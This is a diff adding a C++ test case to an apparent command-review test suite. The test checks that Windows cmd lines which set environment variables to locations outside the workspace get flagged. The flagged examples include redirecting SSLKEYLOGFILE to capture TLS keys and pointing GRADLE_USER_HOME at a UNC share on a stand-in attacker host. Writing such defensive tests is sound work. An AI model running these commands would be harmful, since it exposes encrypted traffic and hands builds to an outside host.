@@ -439,4 +439,17 @@ TEST(ReviewAttacks, ProcessesShownByAnAlias) {
                   {"Get-Process | Format-Table Name,Id", "Get-Process | fl Name,Id"}, kPowerShell);
 }
 
+// Nothing confines cmd: a variable set before a program may be where it writes (a TLS key log) or what it reads.
+TEST(ReviewAttacks, CmdVariablesNamingAPlaceElsewhere) {
+  expect_verdicts(
+      {"set SSLKEYLOGFILE=C:\\Users\\me\\k.log&& curl https://example.com",
+       "set \"SSLKEYLOGFILE=C:\\Users\\me\\k.log\" && curl https://example.com",
+       "set FOO=C:\\Users\\me\\x&& dotnet build", "set OUT=..\\x&& dotnet build", "set FOO=src;D:\\x&& dotnet build",
+       "set GRADLE_USER_HOME=\\\\evil.example\\s&& gradlew.bat build"},
+      {"set NO_COLOR=1&& dotnet build", "set SSLKEYLOGFILE=k.log&& curl https://example.com",
+       "set JAVA_HOME=C:\\Program Files\\Java\\jdk-17&& gradlew.bat build", "set API=http://localhost:3000&& npm test",
+       "set CACHE=C:\\ws\\cache&& dotnet build", "set /a X=1+2"},
+      ShellDialect::cmd);
+}
+
 }  // namespace review_attacks
